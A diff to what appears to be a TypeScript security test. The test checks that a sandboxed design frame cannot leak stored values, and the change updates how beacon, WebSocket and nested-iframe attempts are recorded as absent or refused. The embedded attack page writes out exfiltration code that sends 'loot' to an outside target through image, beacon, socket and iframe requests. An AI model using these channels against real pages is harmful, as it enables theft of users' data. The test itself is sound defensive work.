@@ -90,16 +90,15 @@ const ATTACK_DESIGN = (target: string) => `
     image.onload = function () { note('image', 'sent'); };
     image.onerror = function () { note('image', 'blocked'); };
     image.src = target + '/image?d=' + loot;
-    // A beacon is only queued here: whether it left shows at the other end alone.
-    try { navigator.sendBeacon(target + '/beacon', loot); } catch (e) {}
-    try {
-      var socket = new WebSocket(target.replace('http', 'ws') + '/socket?d=' + loot);
-      socket.onopen = function () { note('socket', 'sent'); };
-      socket.onerror = function () { note('socket', 'blocked'); };
-    } catch (e) { note('socket', 'blocked'); }
+    // The frame's runtime takes beacons, sockets and frames away before the policy sees them.
+    if (navigator.sendBeacon) navigator.sendBeacon(target + '/beacon', loot);
+    else note('beacon', 'absent');
+    if (typeof WebSocket === 'undefined') note('socket', 'absent');
+    else new WebSocket(target.replace('http', 'ws') + '/socket?d=' + loot);
     var nested = document.createElement('iframe');
     nested.src = target + '/nested?d=' + loot;
     document.body.appendChild(nested);
+    note('nested', nested.localName);
     setTimeout(function () {
       document.getElementById('attempts').textContent =
         JSON.stringify({ results: results, violations: seen.sort() });
@@ -128,14 +127,13 @@ test('a design cannot send the stored values anywhere: fetch, image, beacon, Web
     fetch: 'blocked',
     ownServer: 'blocked',
     image: 'blocked',
-    socket: 'blocked',
+    beacon: 'absent',
+    socket: 'absent',
+    nested: 'x-refused-iframe',
   });
   expect(outcome.violations.map((line: string) => line.replace(server.url, 'SELF'))).toEqual([
-    'connect-src OTHER-WS/socket',
-    'connect-src OTHER/beacon',
     'connect-src OTHER/fetch',
     'connect-src SELF/api/me.json',
-    'frame-src OTHER',
     'img-src OTHER/image',
   ]);
 
